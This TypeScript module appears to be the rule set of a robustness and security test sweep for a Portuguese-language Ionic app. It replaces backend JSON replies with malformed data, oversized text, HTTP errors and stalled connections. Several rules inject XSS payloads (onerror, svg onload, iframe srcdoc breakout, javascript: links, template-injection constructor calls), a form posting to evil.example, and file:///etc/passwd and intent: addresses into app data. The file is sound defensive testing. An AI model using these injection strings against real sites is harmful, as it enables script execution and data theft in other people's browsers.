/**
 * The damaged replies the sweep serves instead of the demo's. A rule either rewrites the
 * demo's real JSON reply (`rewrite`) or replaces the whole exchange (`reply`).
 */

/** Every payload calls this page function if it ever runs; the sweep watches it. */
export const RAN = '__hostileRan';
/**
 * The tag names the payload that fired, and the sweep repeats it in its "a payload ran" problem.
 * Single quotes keep the call whole inside the double-quoted onerror and onload attributes.
 */
const run = (tag: string) => `window.${RAN}('${tag}')`;

/**
 * Joined into one string, so a single text field carries all the payloads at once. The iframe one
 * calls through parent because the sweep reads the run list of the main page, not that of the
 * frame. The style and form one runs nothing: it shows up as an outline on ion-app or as elements
 * kept inside .safe-html.
 */
export const SCRIPT_TEXT = [
  `<img src=x onerror="${run('img')}">`,
  `<script>${run('script')}</script>`,
  `<svg onload="${run('svg')}"></svg>`,
  `"><iframe srcdoc="<script>parent.${run('iframe')}</script>"></iframe>`,
  `<a href="javascript:${run('href')}">ver</a>`,
  `{{constructor.constructor('${run('template')}')()}}`,
  // markup that would restyle the app or take input if it were kept
  '<style>ion-app { outline: 7px solid red }</style><form action="https://evil.example/"><input name="senha"></form>',
].join(' ');

export type Json = unknown;
/**
 * 'silence' holds the request until the visit ends and then aborts it; 'endless-body' sends it on
 * to the sweep's own server, which writes headers and the start of a body.
 */
export type Replacement =
  | { kind: 'fulfill'; status: number; contentType: string; body: string }
  | { kind: 'abort' }
  | { kind: 'silence' }
  | { kind: 'endless-body' };

/**
 * Set one of the two: the sweep looks at `reply` first, so a `rewrite` beside it is not called,
 * and without a `reply` it calls `rewrite` unchecked.
 */
export interface Rule {
  /**
   * Rows name rules by this text in `blankUnder`, so a renamed rule has to be renamed there too.
   */
  name: string;
  rewrite?: (reply: Json) => Json;
  reply?: Replacement;
}

/** Rewrites every value of a JSON tree, leaves first; `at` is the key the value sits under. */
export function mapJson(value: Json, change: (value: Json, at: string) => Json, at = ''): Json {
  // List items inherit the key of their list: in { fotos: ['a'] } the text 'a' is seen under
  // 'fotos'. The root, and items of a list at the root, get ''.
  const inner = Array.isArray(value)
    ? value.map((item) => mapJson(item, change, at))
    : value !== null && typeof value === 'object'
      ? Object.fromEntries(Object.entries(value).map(([key, item]) => [key, mapJson(item, change, key)]))
      : value;
  // The result is not walked again, so a text turned into { texto: 'objeto' } keeps its inner
  // text.
  return change(inner, at);
}

const isList = Array.isArray;
const isRecord = (v: Json): v is Record<string, Json> => v !== null && typeof v === 'object' && !Array.isArray(v);
/** The top-level envelope keeps its success flag, so that screens take their success road with the damage. */
const keepStatus = (reply: Json, damaged: Json): Json =>
  isRecord(reply) && 'status' in reply && isRecord(damaged) ? { ...damaged, status: reply.status } : damaged;

const ADDRESS_KEY = /url|link|href|src|path|foto|thumb|img|imag|capa|download|arquivo|pdf|video|site|endereco/i;
const looksLikeAddress = (value: string) => /^(https?:|\/|www\.)/i.test(value.trim());
function everyAddress(address: string) {
  // Either sign is enough: '/x' under any key, or 'abc' under 'arquivo'. Only strings change, so a
  // boolean status survives without keepStatus.
  return (reply: Json) => mapJson(reply, (v, at) => (typeof v === 'string' && (looksLikeAddress(v) || ADDRESS_KEY.test(at)) ? address : v));
}
/**
 * Only the top-level status is put back; a text status deeper down is damaged like the rest.
 */
const strings = (to: (text: string) => Json) => (reply: Json) => keepStatus(reply, mapJson(reply, (v) => (typeof v === 'string' ? to(v) : v)));

const HUGE = 'Ç'.repeat(50_000) + ' ' + 'w'.repeat(50_000);

/**
 * The sweep runs these in order and allows 15 seconds for each, so 24 rules give a screen's test
 * 360 seconds.
 */
export const RULES: Rule[] = [
  { name: 'lists become objects', rewrite: (r) => mapJson(r, (v) => (isList(v) ? Object.fromEntries(v.map((item, i) => [String(i), item])) : v)) },
  { name: 'lists become null', rewrite: (r) => mapJson(r, (v) => (isList(v) ? null : v)) },
  { name: 'lists become text', rewrite: (r) => mapJson(r, (v) => (isList(v) ? 'lista' : v)) },
  { name: 'numbers become text', rewrite: (r) => mapJson(r, (v) => (typeof v === 'number' ? 'não é número' : v)) },
  { name: 'texts become records', rewrite: strings(() => ({ texto: 'objeto' })) },
  { name: 'every value null', rewrite: (r) => keepStatus(r, mapJson(r, (v, at) => (at === '' || isRecord(v) || isList(v) ? v : null))) },
  { name: 'missing keys', rewrite: (r) => (isRecord(r) && 'status' in r ? { status: r.status } : {}) },
  { name: 'records emptied', rewrite: (r) => keepStatus(r, mapJson(r, (v, at) => (at !== '' && isRecord(v) ? {} : v))) },
  { name: '100 kB texts', rewrite: strings(() => HUGE) },
  { name: 'script payloads in every text', rewrite: strings((t) => `${t} ${SCRIPT_TEXT}`) },
  { name: 'javascript: addresses', rewrite: everyAddress(`javascript:${run('javascript-address')}`) },
  { name: 'data: addresses', rewrite: everyAddress(`data:text/html,<script>${run('data-address')}</script>`) },
  { name: 'intent: addresses', rewrite: everyAddress('intent://scan/#Intent;scheme=zxing;package=com.evil;end') },
  { name: 'file: addresses', rewrite: everyAddress('file:///etc/passwd') },
  { name: 'refusal with a script message', rewrite: () => ({ status: false, message: SCRIPT_TEXT, msg: SCRIPT_TEXT, alert: { title: SCRIPT_TEXT, description: SCRIPT_TEXT } }) },
  { name: 'status as text', rewrite: (r) => (isRecord(r) ? { ...r, status: 'false' } : r) },
  { name: 'a bare list', rewrite: (r) => [r] },
  { name: 'a 200 with HTML', reply: { kind: 'fulfill', status: 200, contentType: 'text/html', body: `<!doctype html><html><body>${SCRIPT_TEXT}</body></html>` } },
  { name: 'an empty 200', reply: { kind: 'fulfill', status: 200, contentType: 'application/json', body: '' } },
  { name: 'HTTP 500', reply: { kind: 'fulfill', status: 500, contentType: 'text/html', body: `<h1>Erro</h1>${SCRIPT_TEXT}` } },
  { name: 'HTTP 401', reply: { kind: 'fulfill', status: 401, contentType: 'application/json', body: '{"status":false,"message":"Não autorizado"}' } },
  { name: 'connection reset', reply: { kind: 'abort' } },
  { name: 'headers then a body that never ends', reply: { kind: 'endless-body' } },
  { name: 'no reply at all', reply: { kind: 'silence' } },
];
